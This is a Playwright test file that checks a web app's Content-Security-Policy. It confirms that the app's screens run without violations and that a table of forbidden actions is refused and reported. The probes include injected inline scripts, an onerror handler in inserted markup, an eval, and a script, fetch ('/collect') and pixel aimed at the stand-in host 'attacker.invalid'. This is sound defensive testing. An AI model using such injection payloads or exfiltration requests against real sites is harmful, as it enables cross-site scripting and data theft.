/*
 * Checks the Content-Security-Policy of the built app in a real browser: that it is delivered,
 * that ordinary screens run under it without a report, and that forbidden loads are refused. An
 * init script gathers the browser's violation events in an array on window, and the tests read
 * that array back through page.evaluate. The recorder has to be installed before the first
 * navigation, because init scripts act on documents created afterwards. The refusal cases are a
 * table of directive and action that a loop turns into tests. Framing by another site and the
 * shared parts on the gallery page are checked separately at the end.
 */
import type { BrowserContext, Page } from '@playwright/test';
import { expect, test } from './fixtures';

/**
 * Holds plain strings, since the event itself cannot cross from the page to the test. When a
 * comparison with an empty list fails, the printed entry then shows what was blocked and where.
 */
interface Violation {
  directive: string;
  blocked: string;
  source: string;
}

declare global {
  // Both fields are optional because nothing sets them by default: the first exists once the
  // recorder has run, the second once a probe's code has really executed.
  interface Window {
    __violations?: Violation[];
    __attack?: string;
  }
}

/** Every violation the page reports, from its first script on. */
async function recordViolations(context: BrowserContext): Promise<void> {
  // Runs in a new document before the page's own scripts, so violations during startup are caught
  // too. A navigation starts again with an empty array.
  await context.addInitScript(() => {
    window.__violations = [];
    document.addEventListener('securitypolicyviolation', (e) => {
      // effectiveDirective names the precise directive that was violated, such as script-src-elem,
      // even where the policy states just script-src. The table of refusals below is compared with
      // this name.
      window.__violations!.push({ directive: e.effectiveDirective, blocked: e.blockedURI, source: `${e.sourceFile}:${e.lineNumber}` });
    });
  });
}

/**
 * Falls back to an empty list when the recorder is absent, so a test that expects an empty list
 * must have called recordViolations before its goto.
 */
const violations = (page: Page) => page.evaluate(() => window.__violations ?? []);
const topPath = (page: Page) => page.locator('.router-page[data-top="true"]');

async function firstLaunchDone(context: BrowserContext): Promise<void> {
  // The flag has to be in storage before the app's scripts read it, hence an init script. With it
  // the start leads to /auth, without it to /intro.
  await context.addInitScript(() => localStorage.setItem('tirvane.appFirstOpening', 'false'));
}

test.describe('the page policy', () => {
  test('the page carries it twice: its meta tag, and the header with the framing rule', async ({ app }) => {
    const response = await app.goto('/');
    const header = response!.headers()['content-security-policy']!;
    expect(header).toContain("script-src 'self'");
    expect(header).toContain("frame-ancestors 'none'");
    expect(header).toContain("object-src 'none'");
    const meta = await app.locator('meta[http-equiv="Content-Security-Policy"]').getAttribute('content');
    expect(meta).toContain("default-src 'self'");
    // Browsers ignore frame-ancestors in a meta tag, which is why the framing rule has to come
    // from the header.
    expect(meta).not.toContain('frame-ancestors');
    // A page of the router's, not a file: the same policy.
    expect((await app.request.get('/home')).headers()['content-security-policy']).toBe(header);
  });

  test('the first launch runs from the splash through the introduction without a violation', async ({ app, context }) => {
    await recordViolations(context);
    await app.goto('/');
    await expect(app.getByTestId('splash')).toBeVisible();
    await expect(topPath(app)).toHaveAttribute('data-path', '/intro', { timeout: 10_000 });
    // Waits for pending font loads, so that a refused font would already be in the list when it is
    // read.
    await app.evaluate(() => document.fonts.ready);
    expect(await violations(app)).toEqual([]);
  });

  test('the sign-in page and its country list show without a violation', async ({ app, context }) => {
    await recordViolations(context);
    await firstLaunchDone(context);
    await app.goto('/');
    await expect(topPath(app)).toHaveAttribute('data-path', '/auth', { timeout: 10_000 });
    const phone = topPath(app).locator('input[type="tel"]');
    await expect(phone).toBeVisible();
    await phone.fill('90000001');
    // The country list opens in a dialog, whose library inserts style blocks of its own.
    await topPath(app).getByRole('button', { name: /^Pays\s: / }).click();
    await expect(app.getByRole('dialog')).toBeVisible();
    expect(await violations(app)).toEqual([]);
  });

  test('the no-connection page and its toast show without a violation', async ({ app, context }) => {
    await recordViolations(context);
    await app.goto('/');
    await expect(app.getByTestId('splash')).toBeVisible();
    // The connection is cut after the splash shows, because the document and its first scripts
    // must have arrived by then.
    await context.setOffline(true);
    await expect(app.getByRole('heading', { name: 'Oups, aucune connexion !' })).toBeVisible({ timeout: 10_000 });
    await app.getByRole('button', { name: 'Réessayer' }).click();
    await expect(app.locator('.tv-toast', { hasText: 'Toujours aucune connexion trouvée...' })).toBeVisible();
    expect(await violations(app)).toEqual([]);
  });

  // The directive is the one expected in the report, and run performs the forbidden act. Functions
  // given to page.evaluate are serialised into the page, so they cannot use variables of the test
  // around them.
  const attacks: { what: string; directive: string; run: (page: Page) => Promise<void> }[] = [
    {
      what: 'an inline script',
      directive: 'script-src-elem',
      run: (page) =>
        page.evaluate(() => {
          const script = document.createElement('script');
          script.textContent = 'window.__attack = "inline script ran"';
          document.body.append(script);
        }),
    },
    {
      what: 'an event handler in injected markup',
      directive: 'script-src-attr',
      run: (page) =>
        page.evaluate(() => {
          // Markup inserted this way does not run script elements, but its handler attributes are
          // live. The data URL holds no picture, so the image fails to load and would trigger
          // onerror.
          document.body.insertAdjacentHTML('beforeend', '<img src="data:," onerror="window.__attack = \'handler ran\'">');
        }),
    },
    {
      what: 'a script from another site',
      directive: 'script-src-elem',
      run: (page) =>
        page.evaluate(() => {
          const script = document.createElement('script');
          // Names under .invalid never resolve, so the script could not load in any case. What
          // proves the refusal is the reported violation, not the missing effect.
          script.src = 'http://attacker.invalid/x.js';
          document.body.append(script);
        }),
    },
    {
      what: 'a script made in the page',
      directive: 'script-src-elem',
      run: (page) =>
        page.evaluate(() => {
          const script = document.createElement('script');
          // A blob URL is not matched by 'self', although the page made it itself.
          script.src = URL.createObjectURL(new Blob(['window.__attack = "blob script ran"'], { type: 'text/javascript' }));
          document.body.append(script);
        }),
    },
    {
      // A script of the app's own origin (here a stand-in file) that turns text into code.
      what: 'code built from text',
      directive: 'script-src',
      run: async (page) => {
        // The route answers under the app's own origin, so 'self' admits the file and just the
        // eval inside it is refused. Its catch swallows the resulting exception.
        await page.context().route('**/__eval-probe.js', (route) =>
          route.fulfill({ contentType: 'text/javascript', body: 'try { eval("window.__attack = \'text became code\'"); } catch (e) {}' }),
        );
        await page.evaluate(() => {
          const script = document.createElement('script');
          script.src = '/__eval-probe.js';
          document.body.append(script);
        });
      },
    },
    {
      what: 'a request to another site',
      directive: 'connect-src',
      run: (page) =>
        page.evaluate(async () => {
          try {
            // fetch rejects both when the policy refuses it and when the host cannot be reached,
            // so the connect-src report is what tells the two apart.
            await fetch('http://attacker.invalid/collect');
            window.__attack = 'request went out';
          } catch {
            // Refused before it left.
          }
        }),
    },
    {
      what: 'a picture from another site',
      directive: 'img-src',
      run: (page) =>
        page.evaluate(() => {
          const img = new Image();
          img.src = 'http://attacker.invalid/pixel.png';
          document.body.append(img);
        }),
    },
    {
      what: 'a plug-in object',
      directive: 'object-src',
      run: (page) =>
        page.evaluate(() => {
          const object = document.createElement('object');
          // The file is of the app's own origin, so the refusal comes from object-src 'none' and
          // not from a foreign address.
          object.data = '/assets/images/logo.svg';
          document.body.append(object);
        }),
    },
    {
      what: 'a style attribute in injected markup',
      directive: 'style-src-attr',
      run: (page) =>
        page.evaluate(() => {
          document.body.insertAdjacentHTML('beforeend', '<p id="attack-style" style="display:none">x</p>');
        }),
    },
  ];

  for (const attack of attacks) {
    test(`${attack.what} is refused and reported`, async ({ app, context }) => {
      await recordViolations(context);
      await app.goto('/');
      await expect(app.getByTestId('splash')).toBeVisible();
      await app.waitForLoadState('load');
      await attack.run(app);
      // Violation events arrive asynchronously, hence the poll. toContain leaves room for other
      // directives reported alongside the expected one.
      await expect.poll(async () => (await violations(app)).map((v) => v.directive)).toContain(attack.directive);
      expect(await app.evaluate(() => window.__attack)).toBeUndefined();
    });
  }

  test('another site cannot frame the app', async ({ app, standin }) => {
    // A page without a policy of its own, on a name that is another site for the browser.
    const other = standin.url.replace('127.0.0.1', 'localhost');
    await app.goto(`${other}/telecharger`);
    await app.evaluate((src) => {
      const frame = document.createElement('iframe');
      frame.src = src;
      document.body.append(frame);
    }, `${standin.url}/`);
    // The main frame counts as well, so two frames mean that the iframe is attached.
    await expect.poll(() => app.frames().length).toBe(2);
    const framed = app.frames()[1]!;
    // Chromium puts an error document in a frame whose page refuses to be framed, so the address
    // shows the refusal.
    await expect.poll(() => framed.url()).toMatch(/^chrome-error:/);
  });

  test('the shared screen parts run under the app\'s policy', async ({ app, context, standin }) => {
    // The gallery page has no policy of its own: it gets the app's header here.
    const policy = (await app.request.get('/')).headers()['content-security-policy']!;
    await context.route('**/gallery.html*', async (route) => {
      const response = await route.fetch();
      // Playwright gives header names in lower case, so this key replaces a policy of the same
      // name instead of adding a second one.
      await route.fulfill({ response, headers: { ...response.headers(), 'content-security-policy': policy } });
    });
    standin.standin.db.t.files.set('gallery/awa.svg', { bytes: new TextEncoder().encode('<svg xmlns="http://www.w3.org/2000/svg" width="8" height="8"/>'), contentType: 'image/svg+xml' });
    await recordViolations(context);
    await app.goto('/gallery.html?theme=light&lang=fr-FR');
    await expect(app.getByRole('heading', { name: 'CustomText', exact: true })).toBeVisible();

    await app.getByRole('button', { name: 'Avertissement' }).click();
    await expect(app.locator('.tv-toast')).toHaveAttribute('data-phase', 'shown');
    await app.getByRole('button', { name: 'Boîte de dialogue' }).click();
    await expect(app.getByRole('dialog')).toBeVisible();
    // Closes the dialog before the next one opens: a locator that matches two dialogs would fail
    // the visibility check.
    await app.keyboard.press('Escape');
    await app.getByRole('button', { name: 'Feuille' }).click();
    await expect(app.getByRole('dialog', { name: 'Actions du membre' })).toBeVisible();
    await app.keyboard.press('Escape');
    await app.getByRole('button', { name: 'Filtrer par date' }).click();
    await expect(app.getByRole('dialog')).toBeVisible();
    await app.keyboard.press('Escape');
    expect(await violations(app)).toEqual([]);
  });
});
